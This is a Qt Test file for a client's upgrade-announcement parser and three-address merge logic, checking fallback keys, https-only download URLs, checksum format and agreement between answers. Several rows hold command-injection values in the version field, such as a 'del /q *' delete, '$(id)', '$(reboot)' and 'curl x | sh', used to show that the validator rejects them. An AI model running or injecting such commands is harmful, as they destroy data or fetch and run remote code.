/*
 * Checks how an upgrade announcement is parsed, fetched and merged from three addresses of one
 * service. Before each test and table row, init starts a new local server and points the service
 * address at it; cleanup undoes both in reverse order. The parse tests feed JSON straight to
 * parseUpgradeInfo, while the others make real requests to replies set up beforehand. The merge
 * tests then show the main rule: answers that fail or are invalid are left out, and the remaining
 * ones must agree on what matters or the result is an empty record with an error.
 */
#include "common/ServiceUrl.h"
#include "support/TestHttpServer.h"
#include "support/TestMain.h"
#include "update/UpgradeQuery.h"

#include <QElapsedTimer>
#include <QJsonDocument>

using namespace tavrin;
using namespace tavrin::test;

namespace {

// Text that isn't valid JSON, or isn't an object, gives an empty object here. The parse test
// checks for that, so a typing mistake in a table row can't pass as a refused announcement.
QJsonObject object(const QByteArray& json)
{
    return QJsonDocument::fromJson(json).object();
}

// The fields the merge and the later steps rely on, in one comparable line.
QString summary(const UpgradeInfo& i)
{
    // Nine fields make eight bars. A record with just version 1.1 reads "1.1||-|on|||||": no
    // address, not forced, enabled, then five empty texts.
    return QStringList{i.version, i.downloadUrl, i.force ? "force" : "-", i.enabled ? "on" : "off", i.publishedAt,
                       i.updatedAt, i.changelog, i.title, i.sha256}
        .join(QLatin1Char('|'));
}

// The default address lets two announcements agree unless a row says otherwise. Version and
// address are inserted last, so they replace entries of the same name in extra.
TestHttpReply announcement(const QString& version, const QString& url = QStringLiteral("https://dl.example.com/p.bin"),
                           QJsonObject extra = {})
{
    extra.insert(QStringLiteral("latest_version"), version);
    extra.insert(QStringLiteral("download_url"), url);
    return TestHttpReply::json(extra);
}

} // namespace

class UpgradeQueryTest : public QObject
{
    Q_OBJECT
private slots:
    void init();
    void cleanup();

    void parse_data();
    void parse();
    void failedParseLeavesTheRecord();
    void fetch_data();
    void fetch();
    void asksTheThreeAddressesInOrder();
    void merge_data();
    void merge();
    void silentAddressCostsOneTimeout();
    void withoutServiceAddress();

private:
    void serve(const TestHttpReply& first, const TestHttpReply& second, const TestHttpReply& third);

    // Declared ahead of address_, so on destruction the address override goes first, the same
    // order as in cleanup.
    std::unique_ptr<TestHttpServer> server_;
    std::unique_ptr<ScopedServiceUrl> address_;
};

void UpgradeQueryTest::init()
{
    server_ = std::make_unique<TestHttpServer>();
    // When a check in init fails, Qt Test skips the test function, so no test runs against a
    // server that doesn't listen.
    QVERIFY(server_->isListening());
    address_ = std::make_unique<ScopedServiceUrl>(server_->baseUrl());
}

void UpgradeQueryTest::cleanup()
{
    // Goes first, so the service address doesn't point at a server that is already gone. A test
    // may have reset it itself; a second reset does nothing.
    address_.reset();
    server_.reset();
}

void UpgradeQueryTest::serve(const TestHttpReply& first, const TestHttpReply& second, const TestHttpReply& third)
{
    server_->setReply(QStringLiteral("/?action=query_update"), first);
    // "/api.php?r=/update" and "/?r=/update" share the route; their paths tell them apart.
    server_->setHandler(QStringLiteral("/update"), [second, third](const RecordedRequest& r) {
        return r.path == QLatin1String("/api.php") ? second : third;
    });
}

void UpgradeQueryTest::parse_data()
{
    QTest::addColumn<QByteArray>("json");
    QTest::addColumn<bool>("ok");
    QTest::addColumn<QString>("error");
    QTest::addColumn<QString>("fields"); // summary() of the result when ok

    const QString url = QStringLiteral("https://dl.example.com/p.bin");
    // Blanks around the id and the texts are trimmed, the v is taken off the version, and the
    // checksum is turned to lower case.
    QTest::newRow("plain, all fields") << QByteArray(R"({"software_id":" ZQWTX ","latest_version":" v1.2.0 ",
        "changelog":" 修复 ","download_url":" https://dl.example.com/p.bin ","title":"新版","published_at":"2024-06-01",
        "updated_at":"2024-06-02","force":true,"enabled":true,
        "sha256":"ABCDEF0123456789ABCDEF0123456789ABCDEF0123456789ABCDEF0123456789"})")
        << true << ""
        << "1.2.0|" + url + "|force|on|2024-06-01|2024-06-02|修复|新版|abcdef0123456789abcdef0123456789abcdef0123456789abcdef0123456789";
    // Other keys stand in for missing ones: version, notes and package_url. With no published_at,
    // updated_at fills both dates, hence "u|u". A missing force means no, a missing enabled means
    // yes.
    QTest::newRow("fallback keys") << QByteArray(R"({"version":"2.0","notes":"n","package_url":"https://x.example/p","updated_at":"u"})")
        << true << "" << "2.0|https://x.example/p|-|on|u|u|n||";
    // The number 7 under version isn't text, so the search goes on to latest, where V3 becomes 3.
    QTest::newRow("third keys") << QByteArray(R"({"version":7,"latest":"V3","content":"c","url":"https://y.example/p"})")
        << true << "" << "3|https://y.example/p|-|on|||c||";
    // A key that is present with an empty text ends the search, so the 1.5 under version isn't
    // used.
    QTest::newRow("empty string wins") << QByteArray(R"({"latest_version":"","version":"1.5"})") << true << ""
        << "||-|on|||||";
    // With an object under data, the fields are read from there, and the code outside it decides
    // whether the answer counts. A missing code passes, as the next row shows.
    QTest::newRow("envelope") << QByteArray(R"({"code":1,"data":{"latest_version":"1.1","download_url":"https://d.example/p"}})")
        << true << "" << "1.1|https://d.example/p|-|on|||||";
    QTest::newRow("envelope without code") << QByteArray(R"({"data":{"latest_version":"1.1"}})") << true << ""
        << "1.1||-|on|||||";
    QTest::newRow("envelope refused with msg") << QByteArray(R"({"code":0,"msg":"维护中","data":{"latest_version":"9"}})")
        << false << "维护中" << "";
    // An empty msg is handed on as it is. The general text is used when msg isn't a text, as with
    // the number 5 in the next row.
    QTest::newRow("envelope refused, empty msg") << QByteArray(R"({"code":0,"msg":"","data":{}})") << false << "" << "";
    QTest::newRow("envelope refused without msg") << QByteArray(R"({"code":2,"msg":5,"data":{}})") << false
        << "升级信息不可用" << "";
    // Without a data object, a code other than 1 is overlooked as long as latest_version is there.
    // The next row has just version, which isn't enough, and is refused.
    QTest::newRow("plain code 2 with latest_version") << QByteArray(R"({"code":2,"latest_version":"1.3"})") << true
        << "" << "1.3||-|on|||||";
    QTest::newRow("plain code 2 without it") << QByteArray(R"({"code":2,"version":"1.3","msg":"无更新"})") << false
        << "无更新" << "";
    // The text "1" isn't the number 1, so this code counts as a refusal.
    QTest::newRow("plain code as text") << QByteArray(R"({"code":"1","version":"1.3"})") << false << "升级信息不可用" << "";
    // Numbers aren't read as yes or no: both fields fall back to their defaults, enabled on and
    // force off, whatever the number says.
    QTest::newRow("enabled number 0 is true") << QByteArray(R"({"enabled":0,"force":1})") << true << "" << "||-|on|||||";
    QTest::newRow("enabled text 0, force text 1") << QByteArray(R"({"enabled":"0","force":"1"})") << true << ""
        << "||force|off|||||";
    QTest::newRow("enabled 禁用, force Yes") << QByteArray(R"({"enabled":" 禁用 ","force":" Yes "})") << true << ""
        << "||force|off|||||";
    // OFF is matched regardless of case. The text 2 isn't one of the words for yes, so force stays
    // off.
    QTest::newRow("enabled OFF, force 2") << QByteArray(R"({"enabled":"OFF","force":"2"})") << true << ""
        << "||-|off|||||";
    QTest::newRow("enabled false, enabled null") << QByteArray(R"({"enabled":false,"force":null})") << true << ""
        << "||-|off|||||";
    QTest::newRow("software id in lower case") << QByteArray(R"({"software_id":"zqwtx"})") << true << "" << "||-|on|||||";
    QTest::newRow("other software id") << QByteArray(R"({"software_id":"OTHER","latest_version":"9"})") << false
        << "升级推送 software_id 不匹配（期望 ZQWTX，实际 OTHER）" << "";
    // Outside input that later names a folder and a word of the install script.
    QTest::newRow("suffix allowed") << QByteArray(R"({"latest_version":"1.2.0-beta3"})") << true << ""
        << "1.2.0-beta3||-|on|||||";
    QTest::newRow("command in version") << QByteArray(R"({"latest_version":"1.2.0\" & del /q *"})") << false
        << "升级信息版本号无效" << "";
    QTest::newRow("path in version") << QByteArray(R"({"latest_version":"../../1.2"})") << false << "升级信息版本号无效" << "";
    QTest::newRow("separator in version") << QByteArray(R"({"latest_version":"1.2/x"})") << false << "升级信息版本号无效" << "";
    // The raw string needs the delimiter J because the JSON contains a closing bracket followed by
    // a quote, which would otherwise end the literal.
    QTest::newRow("shell in version") << QByteArray(R"J({"latest_version":"1.2;$(id)"})J") << false << "升级信息版本号无效" << "";
    // Stricter than parseVersionNumbers, which reads an empty part as 0: an announced version must
    // have digits between its dots.
    QTest::newRow("empty part in version") << QByteArray(R"({"latest_version":"1..2"})") << false << "升级信息版本号无效" << "";
    QTest::newRow("long suffix") << QByteArray(R"({"latest_version":"1.2-abcdefghijklmnopq"})") << false
        << "升级信息版本号无效" << "";
    QTest::newRow("plain http download") << QByteArray(R"({"latest_version":"1.2","download_url":"http://dl.example.com/p"})")
        << false << "升级包下载地址无效（仅支持 https）" << "";
    QTest::newRow("file download") << QByteArray(R"({"latest_version":"1.2","download_url":"file:///tmp/p"})") << false
        << "升级包下载地址无效（仅支持 https）" << "";
    // Plain http is accepted for the machine's own address, which is what lets a local server hand
    // out packages.
    QTest::newRow("loopback http download") << QByteArray(R"({"latest_version":"1.2","download_url":"http://127.0.0.1:9/p"})")
        << true << "" << "1.2|http://127.0.0.1:9/p|-|on|||||";
    QTest::newRow("bad checksum") << QByteArray(R"({"latest_version":"1.2","sha256":"abc"})") << false << "升级包校验值无效"
        << "";
}

void UpgradeQueryTest::parse()
{
    QFETCH(QByteArray, json);
    QFETCH(bool, ok);
    QFETCH(QString, error);
    QFETCH(QString, fields);
    const QJsonObject o = object(json);
    QVERIFY(!o.isEmpty());
    UpgradeInfo info;
    // A value the parser wouldn't produce, so the check after a success shows that the message was
    // not written at all, not even cleared.
    QString message = QStringLiteral("<untouched>");
    QCOMPARE(parseUpgradeInfo(o, &info, &message), ok);
    if (ok) {
        QCOMPARE(message, QStringLiteral("<untouched>"));
        QCOMPARE(summary(info), fields);
    } else {
        QCOMPARE(message, error);
    }
    // Both output pointers may be null, and the verdict must be the same as with them.
    QCOMPARE(parseUpgradeInfo(o, nullptr, nullptr), ok); // validation only
}

void UpgradeQueryTest::failedParseLeavesTheRecord()
{
    UpgradeInfo info;
    // Neither value is a default (enabled starts out true), so a parser that reset the record
    // before failing would be noticed as well.
    info.version = QStringLiteral("keep");
    info.enabled = false;
    QVERIFY(!parseUpgradeInfo(object(R"({"software_id":"X","latest_version":"2"})"), &info));
    QCOMPARE(info.version, QStringLiteral("keep"));
    QVERIFY(!info.enabled);
}

void UpgradeQueryTest::fetch_data()
{
    QTest::addColumn<TestHttpReply>("reply");
    QTest::addColumn<bool>("ok");
    QTest::addColumn<QString>("error");
    QTest::newRow("object") << TestHttpReply::json({{"latest_version", "1.2"}}) << true << "";
    // Blanks and line ends count as an empty answer and get their own message, apart from text
    // that can't be read as an object.
    QTest::newRow("white space") << TestHttpReply::raw(" \r\n\t ") << false << "升级接口返回空内容";
    // Valid JSON, but an array; an announcement has to be an object.
    QTest::newRow("array") << TestHttpReply::raw("[1,2]") << false << "升级接口返回格式不正确";
    QTest::newRow("not json") << TestHttpReply::html("<html>维护</html>", 200) << false << "升级接口返回格式不正确";
    // The status decides before the body: a readable object that comes with 503 is still an error.
    QTest::newRow("error page with an object") << TestHttpReply::json({{"ok", false}}, 503) << false << "HTTP 503";
    // The server takes the request and doesn't reply, so this row lasts until the 1000 ms limit
    // given in the test.
    QTest::newRow("no answer") << TestHttpReply::never() << false << "请求超时";
}

void UpgradeQueryTest::fetch()
{
    QFETCH(TestHttpReply, reply);
    QFETCH(bool, ok);
    QFETCH(QString, error);
    server_->setReply(QStringLiteral("/?action=query_update"), reply);
    QString message;
    const QJsonObject o = fetchJsonObject(server_->url(QStringLiteral("/?action=query_update")), 1000, &message);
    // An empty object is the sign of failure, with the reason in the message. On success the
    // message stays empty.
    QCOMPARE(!o.isEmpty(), ok);
    QCOMPARE(message, error);
}

void UpgradeQueryTest::asksTheThreeAddressesInOrder()
{
    // Version and address agree and the titles differ, so the title in the result tells which
    // answer it was taken from: the first.
    serve(announcement(QStringLiteral("1.2.0"), QStringLiteral("https://dl.example.com/p.bin"), {{"title", "first"}}),
          announcement(QStringLiteral("1.2.0"), QStringLiteral("https://dl.example.com/p.bin"), {{"title", "second"}}),
          announcement(QStringLiteral("1.2.0"), QStringLiteral("https://dl.example.com/p.bin"), {{"title", "third"}}));
    QString error;
    const UpgradeInfo info = queryUpgradeInfo(&error, 5000);
    QVERIFY2(error.isEmpty(), qPrintable(error));
    QCOMPARE(info.title, QStringLiteral("first"));
    QCOMPARE(info.version, QStringLiteral("1.2.0"));

    const QList<RecordedRequest> requests = server_->requests();
    // The other two addresses are asked as well, although the first had already given a usable
    // answer.
    QCOMPARE(requests.size(), 3);
    QStringList seen;
    // Method, path and query in one line. The host and port are left out, since the server gets
    // new ones for each test.
    for (const RecordedRequest& r : requests)
        seen << QString::fromLatin1(r.method) + QLatin1Char(' ') + r.path + QLatin1Char('?') + r.query.toString();
    QCOMPARE(seen, (QStringList{"GET /?action=query_update", "GET /api.php?r=/update", "GET /?r=/update"}));
    QCOMPARE(upgradeEndpoints(), (QStringList{server_->url("/?action=query_update"), server_->url("/api.php?r=/update"),
                                              server_->url("/?r=/update")}));
}

void UpgradeQueryTest::merge_data()
{
    QTest::addColumn<TestHttpReply>("first");
    QTest::addColumn<TestHttpReply>("second");
    QTest::addColumn<TestHttpReply>("third");
    QTest::addColumn<QString>("version"); // of the result; "" for the empty announcement
    QTest::addColumn<QString>("error"); // "" for none, else a part of it

    const TestHttpReply v12 = announcement(QStringLiteral("1.2"));
    const TestHttpReply broken = TestHttpReply::html("<h1>502</h1>", 502);
    QTest::newRow("one fails, two agree") << broken << v12 << v12 << "1.2" << "";
    // An object in the body doesn't make it an announcement: the 404 drops it, and the two
    // remaining answers decide.
    QTest::newRow("unknown route answers a JSON 404") << TestHttpReply::json({{"ok", false}, {"message", "未知接口"}}, 404)
                                                      << v12 << v12 << "1.2" << "";
    // Changelog, title and dates aren't compared, so answers that differ in just these still
    // agree.
    QTest::newRow("only texts and times differ")
        << announcement("1.2", "https://dl.example.com/p.bin", {{"changelog", "a"}, {"title", "A"}, {"published_at", "1"}})
        << announcement("1.2", "https://dl.example.com/p.bin", {{"changelog", "b"}, {"title", "B"}, {"updated_at", "2"}})
        << broken << "1.2" << "";
    // The leading v is removed while parsing, so both versions are the same text by the time they
    // are compared.
    QTest::newRow("1.2 and v1.2 agree") << v12 << announcement(QStringLiteral("v1.2")) << broken << "1.2" << "";
    // Versions are compared as text here, although compareVersions treats these two as equal.
    // There is no majority vote either: two answers with 1.2 don't outweigh one with 1.2.0, and
    // the error lists both.
    QTest::newRow("1.2 and 1.2.0 disagree") << v12 << announcement(QStringLiteral("1.2.0")) << v12 << ""
                                            << "升级接口内容不一致：latest=1.2/1.2.0";
    // One letter in the path differs in case, and that is enough for a conflict, since paths may
    // be case-sensitive.
    QTest::newRow("address differs in case") << v12 << v12 << announcement("1.2", "https://dl.example.com/P.bin") << ""
                                             << "不一致";
    // One answer forces the upgrade and the other doesn't mention force, which means no. The
    // difference isn't settled in favour of either one.
    QTest::newRow("force conflict") << v12 << announcement("1.2", "https://dl.example.com/p.bin", {{"force", "1"}})
                                    << broken << "" << "不一致";
    QTest::newRow("one answer only") << broken << TestHttpReply::raw("[]") << v12 << "1.2" << "";
    // An answer with an invalid version is dropped before the comparison, so its 1.3 causes no
    // conflict with the two valid ones.
    QTest::newRow("hostile answer left out") << announcement(QStringLiteral("1.3 && curl x | sh")) << v12 << v12 << "1.2" << "";
    QTest::newRow("http download left out") << announcement("1.3", "http://dl.example.com/p.bin") << v12 << broken
                                            << "1.2" << "";
    // With no valid answer left, the error names the address and the reason the parser gave for
    // it.
    QTest::newRow("only a hostile answer") << broken << announcement(QStringLiteral("$(reboot)")) << broken << ""
                                           << "/api.php?r=/update: 升级信息版本号无效";
    // Reasons are joined in the order of the addresses. <base> stands for the server's address,
    // which isn't known while the table is filled, because init runs later; the test puts it in.
    QTest::newRow("all fail, each named")
        << TestHttpReply::raw("  ") << TestHttpReply::raw("[1]")
        << TestHttpReply::json({{"code", 0}, {"msg", "暂停推送"}, {"data", QJsonObject()}}) << ""
        << "<base>/?action=query_update: 升级接口返回空内容；<base>/api.php?r=/update: 升级接口返回格式不正确；<base>/?r=/update: 暂停推送";
}

void UpgradeQueryTest::merge()
{
    QFETCH(TestHttpReply, first);
    QFETCH(TestHttpReply, second);
    QFETCH(TestHttpReply, third);
    QFETCH(QString, version);
    QFETCH(QString, error);
    error.replace(QStringLiteral("<base>"), server_->baseUrl());
    serve(first, second, third);

    QString message;
    const UpgradeInfo info = queryUpgradeInfo(&message, 5000);
    QCOMPARE(server_->requestCount(), 3); // always all three
    QCOMPARE(info.version, version);
    if (error.isEmpty()) {
        QVERIFY2(message.isEmpty(), qPrintable(message));
        // Without an error the record must be usable, so an address is required as well as the
        // version.
        QVERIFY(!info.downloadUrl.isEmpty());
    } else {
        QVERIFY2(message.contains(error), qPrintable(message));
        QCOMPARE(summary(info), summary(UpgradeInfo())); // never a partly filled record
    }
}

void UpgradeQueryTest::silentAddressCostsOneTimeout()
{
    // The two answers around the silent address agree, so they give a result without it.
    serve(announcement(QStringLiteral("1.4")), TestHttpReply::never(), announcement(QStringLiteral("1.4")));
    QElapsedTimer clock;
    clock.start();
    QString error;
    const UpgradeInfo info = queryUpgradeInfo(&error, 1000);
    QCOMPARE(info.version, QStringLiteral("1.4"));
    QVERIFY2(error.isEmpty(), qPrintable(error));
    // The lower limit shows that the silent address was given its full 1000 ms. The upper one
    // bounds the whole query and leaves room for a slow machine.
    QVERIFY2(clock.elapsed() >= 1000 && clock.elapsed() < 6000, qPrintable(QString::number(clock.elapsed())));
}

void UpgradeQueryTest::withoutServiceAddress()
{
    address_.reset(); // the test environment has no service address of its own
    QString error;
    const UpgradeInfo info = queryUpgradeInfo(&error, 1000);
    QCOMPARE(error, serviceUrlMissingText());
    // The record comes back with its defaults: no version, and enabled true.
    QVERIFY(info.version.isEmpty() && info.enabled);
    // The server is still running, so a count of 0 shows that no request was sent to it.
    QCOMPARE(server_->requestCount(), 0);
}

TAVRIN_TEST_MAIN(UpgradeQueryTest)
#include "tst_upgradequery.moc"
